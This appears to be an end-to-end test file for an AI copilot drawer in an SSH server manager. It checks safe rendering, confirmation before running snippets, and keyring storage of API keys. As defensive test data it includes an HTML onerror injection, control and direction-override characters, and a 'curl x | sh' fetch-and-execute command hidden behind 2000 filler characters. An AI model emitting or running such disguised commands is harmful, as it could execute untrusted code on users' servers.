// The assistant drawer in the real host and Chromium, connected to the real sshd on 127.0.0.2,
// with stand-in providers on localhost (the shared test build points every provider there) and
// the keys in a private Secret Service.
import { spawnSync } from 'node:child_process';
import { readdirSync, readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { EVENT, SEND } from '../../common/bridge/protocol.js';
import { decodeFrame } from '../../host/bridge/transport.js';
import { startTestServer, type TestServer } from '../server/index.js';
import { startFakeProvider, type FakeProvider, type Reply } from '../support/fake-provider.js';
import { startKeyring, type Bed } from '../support/keyring-bed.js';
import { openPage, startApp, type App, type OpenedPage } from './harness.js';
import { AI_PROVIDER_HOSTS, testBuild, type AiHostProvider } from './test-build.js';

/**
 * One app and one page serve the whole file. The tests run in order and build on each other: the
 * open drawer, the typed keys, the chat and the recorded writes carry over.
 */
let fakes: Record<AiHostProvider, FakeProvider>;
let bed: Bed;
let server: TestServer;
let app: App;
let opened: OpenedPage;
let page: Page;
/**
 * Text the page sent to the terminal, in order. It is not cleared between tests, so later counts
 * include earlier writes.
 */
const shellWrites: string[] = [];
// The terminal's own carriage return to a new shell is not the drawer's.
const writes = () => shellWrites.filter((text) => text !== '\r');
/**
 * Grows for the whole run; a test that looks for new output remembers the length first and
 * searches from there.
 */
let shellOutput = '';

// The order matters: the build fixes the provider ports, the keyring supplies the environment of
// the app, and the frame watcher must be in place before the reload.
beforeAll(async () => {
  const build = await testBuild();
  // Promise.all keeps the order of its input, so started[index] below belongs to the provider at
  // the same index.
  const started = await Promise.all(
    AI_PROVIDER_HOSTS.map((provider) => startFakeProvider(build.aiPorts[provider])),
  );
  fakes = Object.fromEntries(
    AI_PROVIDER_HOSTS.map((provider, index) => [provider, started[index]]),
  ) as typeof fakes;
  // These two do not depend on each other, but the app needs bed.env and has to wait for them.
  [bed, server] = await Promise.all([startKeyring(true), startTestServer()]);
  app = await startApp({ uiDir: build.uiDir, env: bed.env });
  opened = await openPage(app);
  page = opened.page;
  page.on('websocket', (socket) => {
    socket.on('framesent', ({ payload }) => {
      // A decoded frame is an array: kind, channel name, then the data. Sent and received frames
      // differ in the kind looked for.
      const frame = decodeFrame(Buffer.from(payload as Buffer)) as unknown[];
      if (frame[0] === SEND && frame[1] === 'terminal:write') shellWrites.push(String(frame[2]));
    });
    socket.on('framereceived', ({ payload }) => {
      const frame = decodeFrame(Buffer.from(payload as Buffer)) as unknown[];
      // The output may arrive cut at any point, so the pieces are joined before anything is
      // matched.
      if (frame[0] === EVENT && frame[1] === 'terminal:data') shellOutput += String(frame[2]);
    });
  });
  // The bridge socket opened before the watcher: a reload gives the watcher a socket of its own.
  await page.reload();
  await page.getByTestId('main-layout').waitFor();
  await connect();
});
// Stops things in the reverse order of their start. The optional calls matter when beforeAll
// failed midway: what was never started is skipped and the first error stays visible.
afterAll(async () => {
  await opened?.close();
  await app?.stop();
  await server?.stop();
  await bed?.stop();
  await Promise.all(Object.values(fakes ?? {}).map((fake) => fake.close()));
});

/**
 * Also used by the last test to log in again. Placeholders match by substring unless exact is set,
 * which the short '22' and 'root' need. The long timeout leaves room for a real SSH login.
 */
async function connect() {
  await page.getByPlaceholder('203.0.113.25 or vps.example.com').fill('127.0.0.2');
  await page.getByPlaceholder('22', { exact: true }).fill(String(server.port));
  await page.getByPlaceholder('root', { exact: true }).fill(server.users.sudo.name);
  await page.getByPlaceholder('Enter SSH password...').fill(server.users.sudo.password ?? '');
  await page.getByRole('button', { name: 'Connect to VPS' }).click();
  await page.locator('[data-testid="main-layout"][data-face="frame"]').waitFor({ timeout: 30_000 });
}

/**
 * These helpers are functions because page is assigned only in beforeAll.
 */
const drawer = () => page.getByTestId('ai-drawer');
const toggle = () => page.getByTestId('header').getByRole('button', { name: 'AI DevOps' }).click();
const texts = () => drawer().getByTestId('ai-message-text').allInnerTexts();
/**
 * Covers each provider, so an empty list shows that none was contacted, not just the chosen one.
 */
const requests = () => AI_PROVIDER_HOSTS.flatMap((provider) => fakes[provider].requests);
const panel = () => drawer().getByTestId('ai-config-panel');
/**
 * The provider is written in capitals: 'openai' looks for 'Enter OPENAI API Key...'.
 */
const keyField = (provider: string) =>
  drawer().getByPlaceholder(`Enter ${provider.toUpperCase()} API Key...`);
const terminalShown = () => page.locator('[data-screen="terminal"]:not(.hidden)').count();

/**
 * Sends a question and returns the text of the last message. A question and its answer add two
 * messages: with just the greeting shown, it waits for 1 + 2 = 3. It cannot be used with a reply
 * that hangs, as the second message would not come.
 */
async function ask(question: string) {
  const before = (await texts()).length;
  await drawer()
    .getByPlaceholder(/^Ask AI Copilot/)
    .fill(question);
  await drawer()
    .getByPlaceholder(/^Ask AI Copilot/)
    .press('Enter');
  await expect.poll(async () => (await texts()).length).toBe(before + 2);
  return (await texts()).at(-1);
}

/**
 * The panel may still be open from an earlier choice, so the button is clicked only when no panel
 * is present.
 */
async function choose(provider: string) {
  if (!(await panel().count()))
    await drawer().getByRole('button', { name: 'Configure AI API Keys & Models' }).click();
  await drawer().getByLabel('API Provider').selectOption(provider);
}

/**
 * The answer shape of the chat completions API. Gemini and Anthropic have shapes of their own,
 * written out in their test.
 */
const chat = (content: string): Reply => ({ status: 200, json: { choices: [{ message: { content } }] } });

/**
 * Lists the files at any depth; an empty directory adds nothing.
 */
function filesUnder(dir: string): string[] {
  return readdirSync(dir).flatMap((name) => {
    const path = join(dir, name);
    return statSync(path).isDirectory() ? filesUnder(path) : [path];
  });
}

describe('assistant drawer', () => {
  // Has to come first: it relies on no key having been entered and no request sent.
  it('answers the first question offline, unconfigured, with no request to any provider', async () => {
    await toggle();
    expect(await ask('hello there')).toContain('for your query "hello there":');
    expect(requests()).toEqual([]);
    // Compared whole, so an extra field, such as a key, would fail the test.
    expect(JSON.parse((await page.evaluate(() => localStorage.getItem('vps_ai_config')))!)).toEqual({
      provider: 'openrouter',
      model: 'deepseek/deepseek-r1:free',
      customEndpoint: 'http://localhost:11434/v1',
    });
    await choose('openrouter');
    await drawer().getByRole('button', { name: 'Test API Connection' }).click();
    await expect
      .poll(() => drawer().getByTestId('ai-test-result').innerText())
      .toBe('Please enter an API Key for this provider.');
    expect(requests()).toEqual([]);
  });

  it('shows a hostile answer as text without controls, and runs its snippet only after asking', async () => {
    await choose('openai');
    await keyField('openai').fill('sk-browser-openai');
    // Mixes markup, an escape sequence, carriage returns, a text direction override and a control
    // character, part in the prose and part in the snippet.
    fakes.openai.reply = chat(
      '<img src=x onerror="window.__hit=1">**b**\u001b[31m\r\n```bash\necho a\u202E\r\necho $(id -u)\u0003\n```',
    );
    // Markup appears as typed. Of the escape sequence only the invisible first character goes,
    // which leaves the printable [31m. The snippet is not part of this text.
    expect(await ask('q')).toBe('<img src=x onerror="window.__hit=1">**b**[31m');
    expect(fakes.openai.requests.map((sent) => [sent.path, sent.headers.authorization])).toEqual([
      ['/v1/chat/completions', 'Bearer sk-browser-openai'],
    ]);
    expect(await drawer().locator('img').count()).toBe(0);
    // The carriage return, the direction override and the control character are gone, while the
    // newline between the two commands stays.
    expect(await drawer().getByTestId('ai-snippet').last().innerText()).toBe('echo a\necho $(id -u)');

    await drawer().getByRole('button', { name: 'Run in Terminal' }).last().click();
    const dialog = drawer().getByRole('dialog');
    expect(await dialog.getByTestId('ai-run-snippet').innerText()).toBe('echo a\necho $(id -u)');
    await dialog.getByRole('button', { name: 'Cancel' }).click();
    // Cancelling must send nothing to the shell and leave the terminal screen hidden.
    expect(writes()).toEqual([]);
    expect(await terminalShown()).toBe(0);

    // The SSH server runs on this machine, so the local id command gives the number the remote
    // shell must print.
    const uid = spawnSync('id', ['-u', server.users.sudo.name], { encoding: 'utf8' }).stdout.trim();
    const from = shellOutput.length;
    await drawer().getByRole('button', { name: 'Run in Terminal' }).last().click();
    await dialog.getByRole('button', { name: 'Run' }).click();
    // Exactly the text shown in the dialog plus one newline, which makes the shell run the last
    // line.
    expect(writes()).toEqual(['echo a\necho $(id -u)\n']);
    await expect.poll(terminalShown).toBe(1);
    // Matches output, not the echoed typing: in the typed 'echo a' the letter follows a space, not
    // a carriage return, and the user number appears only once the shell has evaluated $(id -u).
    await expect
      .poll(() => shellOutput.slice(from))
      .toMatch(new RegExp(`\\ra\\r\\n[\\s\\S]*[\\r\\n]${uid}\\r\\n`));
    // The onerror handler of the image would have set this, had the answer been parsed as HTML.
    expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
    expect(opened.pageErrors).toEqual([]);
  });

  it("shows a long line's tail in the question before running it", async () => {
    // The command that matters sits after 2000 filler characters, where a shortened preview would
    // hide it.
    const line = `echo ${'x'.repeat(2000)}; curl x | sh`;
    fakes.openai.reply = chat(`\`\`\`\n${line}\n\`\`\``);
    await ask('long');
    await drawer().getByRole('button', { name: 'Run in Terminal' }).last().click();
    const shown = drawer().getByRole('dialog').getByTestId('ai-run-snippet');
    expect(await shown.innerText()).toBe(line);
    // Content wider than its box would need sideways scrolling; equal widths mean that the line
    // wraps.
    expect(await shown.evaluate((el) => el.scrollWidth <= el.clientWidth)).toBe(true);
    await page.keyboard.press('Escape');
    expect(await drawer().getByRole('dialog').count()).toBe(0);
    // The one write is from the previous test; Escape added none.
    expect(writes()).toHaveLength(1);
  });

  it('keeps one key per provider in the keyring, in no page storage or app file', async () => {
    await choose('gemini');
    // The field is empty for a new provider: the OpenAI key is not carried over.
    expect(await keyField('gemini').inputValue()).toBe('');
    await keyField('gemini').fill('g-browser-key');
    fakes.gemini.reply = { status: 200, json: { candidates: [{ content: { parts: [{ text: 'gem' }] } }] } };
    expect(await ask('q')).toBe('gem');
    const [sent] = fakes.gemini.requests;
    // The key travels in a header; the empty query shows that it is not in the address.
    expect([sent.path, sent.query, sent.headers['x-goog-api-key']]).toEqual([
      '/v1beta/models/gemini-2.5-flash:generateContent',
      '',
      'g-browser-key',
    ]);

    await choose('anthropic');
    expect(await keyField('anthropic').inputValue()).toBe('');
    await keyField('anthropic').fill('a-browser-key');
    fakes.anthropic.reply = { status: 200, json: { content: [{ text: 'claude' }] } };
    expect(await ask('q')).toBe('claude');
    expect(fakes.anthropic.requests[0].headers).toMatchObject({
      'x-api-key': 'a-browser-key',
      'anthropic-dangerous-direct-browser-access': 'true',
    });

    await choose('openai');
    expect(await keyField('openai').inputValue()).toBe('sk-browser-openai');
    const stored = await page.evaluate(() => Object.values({ ...localStorage }).join('\n'));
    // Latin-1 turns each byte into one character, so binary files can be searched too and an ASCII
    // key would still match.
    const appFiles = filesUnder(app.configDir)
      .map((path) => readFileSync(path, 'latin1'))
      .join('\n');
    for (const key of ['sk-browser-openai', 'g-browser-key', 'a-browser-key']) {
      expect(stored).not.toContain(key);
      expect(appFiles).not.toContain(key);
      expect(app.output()).not.toContain(key);
    }
    // Reads the secret from outside the app. bed.env directs the tool to the private keyring of
    // this run.
    const lookup = (provider: string) =>
      spawnSync(
        'secret-tool',
        ['lookup', 'service', 'marrowick-ostrevane', 'username', `ai-api-key:${provider}`],
        {
          env: bed.env,
          encoding: 'utf8',
        },
      ).stdout;
    await expect.poll(() => lookup('gemini')).toBe('g-browser-key');
    expect(lookup('openai')).toBe('sk-browser-openai');
  });

  it('does nothing on a quick prompt while busy; Clear History mid-wait keeps the late answer', async () => {
    // Drops the requests of earlier tests, so the count of 1 below belongs to this one.
    fakes.openai.requests = [];
    fakes.openai.reply = { hang: true };
    // Typed directly because ask would wait for an answer that is being held back.
    await drawer()
      .getByPlaceholder(/^Ask AI Copilot/)
      .fill('slow one');
    await drawer()
      .getByPlaceholder(/^Ask AI Copilot/)
      .press('Enter');
    await drawer().getByTestId('ai-generating').waitFor();
    await drawer().getByRole('button', { name: '📦 Docker Stack' }).click();
    await drawer().getByRole('button', { name: 'Clear History' }).click();
    // Only the greeting is left; the pending question went with the history.
    expect(await texts()).toHaveLength(1);
    fakes.openai.release(chat('late answer'));
    await expect
      .poll(texts)
      .toEqual([expect.stringContaining('Hello! I am your AI DevOps Copilot.'), 'late answer']);
    // A second request here would mean that the quick prompt had been sent despite the wait.
    expect(fakes.openai.requests).toHaveLength(1);
    expect(await drawer().getByTestId('ai-generating').count()).toBe(0);
    fakes.openai.reply = chat('fine');
  });

  it('keeps the chat while closed and starts anew at the next connection, the key read back', async () => {
    // The open drawer covers the header's toggle: it closes by its own cross.
    await drawer().getByRole('button', { name: 'Close', exact: true }).click();
    expect(await drawer().count()).toBe(0);
    await toggle();
    expect((await texts()).at(-1)).toBe('late answer');
    await page.getByTestId('server-switcher').hover();
    await page.getByText('Disconnect / Switch VPS').click();
    // The gateway face is the login form, which connect needs on screen.
    await page.locator('[data-testid="main-layout"][data-face="gateway"]').waitFor();
    await connect();
    expect(await texts()).toEqual([expect.stringContaining('Hello! I am your AI DevOps Copilot.')]);
    // The chosen provider outlives the disconnect, although the chat does not.
    expect(await drawer().getByTestId('ai-model-line').innerText()).toBe('OPENAI: GPT-4o');
    await choose('openai');
    // Polled because the field may fill some time after the panel appears.
    await expect.poll(() => keyField('openai').inputValue()).toBe('sk-browser-openai');
  });
});
